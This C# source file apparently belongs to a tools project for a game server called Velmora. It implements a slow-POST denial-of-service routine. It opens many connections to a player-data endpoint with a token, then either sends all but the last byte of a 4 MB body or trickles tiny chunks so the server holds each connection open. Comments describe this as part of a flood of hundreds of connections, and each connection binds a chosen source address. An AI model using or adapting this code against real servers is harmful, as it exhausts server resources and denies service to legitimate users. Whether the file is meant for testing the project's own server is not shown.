using System.Collections.Concurrent;
using System.Net;
using System.Net.Sockets;
using System.Text;

namespace Velmora.Tools;

/// <summary>A save upload that never ends: all of an announced length but its last byte, or chunks that trickle.</summary>
internal static class HeldBody
{
    private const int AnnouncedBytes = 4 << 20;

    // The bodies of each size, made once for all the connections of a flood, which are hundreds.
    private static readonly ConcurrentDictionary<int, byte[]> Bodies = [];

    // 400 bytes a second, in tenths.
    private const int TrickleBytes = 40;

    /// <summary>Holds one body after another on a connection of its own, until stopped.</summary>
    public static async Task HoldAsync(
        string url, IPAddress from, string token, bool chunked, CancellationToken stop, int announcedBytes = AnnouncedBytes)
    {
        var server = new Uri(url);
        while (!stop.IsCancellationRequested)
        {
            using var client = new TcpClient(new IPEndPoint(from, 0));
            try
            {
                await client.ConnectAsync(server.Host, server.Port, stop);
                var stream = client.GetStream();
                var framing = chunked ? "Transfer-Encoding: chunked" : $"Content-Length: {announcedBytes}";
                var head = $"POST /Player/data/2001 HTTP/1.1\r\nHost: {server.Authority}\r\ntoken: {token}\r\n"
                    + $"Content-Type: application/x-www-form-urlencoded\r\n{framing}\r\n\r\n";
                await stream.WriteAsync(Encoding.ASCII.GetBytes(head), stop);
                var answered = ReadAnswerAsync(stream, stop);
                if (chunked)
                {
                    await stream.WriteAsync(Chunk("data="u8), stop);
                    while (!answered.IsCompleted)
                    {
                        await stream.WriteAsync(Chunk(Encoding.ASCII.GetBytes(new string('A', TrickleBytes))), stop);
                        await Task.Delay(100, stop);
                    }
                }
                else
                {
                    await stream.WriteAsync(Bodies.GetOrAdd(announcedBytes, size => Encoding.ASCII.GetBytes("data=" + new string('A', size - 6))), stop);
                }

                await answered;
            }
            catch (Exception error) when (error is OperationCanceledException or IOException or SocketException)
            {
                // Closed by the server, or the flood is over.
            }

            await Task.Delay(100, CancellationToken.None);
        }
    }

    private static byte[] Chunk(ReadOnlySpan<byte> bytes) => [.. Encoding.ASCII.GetBytes($"{bytes.Length:x}\r\n"), .. bytes, .. "\r\n"u8];

    /// <summary>Ends when the server answers or closes the connection.</summary>
    private static async Task ReadAnswerAsync(NetworkStream stream, CancellationToken stop)
    {
        var buffer = new byte[1024];
        while (await stream.ReadAsync(buffer, stop) > 0)
        {
            if (Encoding.ASCII.GetString(buffer).Contains('}', StringComparison.Ordinal))
            {
                return;
            }
        }
    }
}
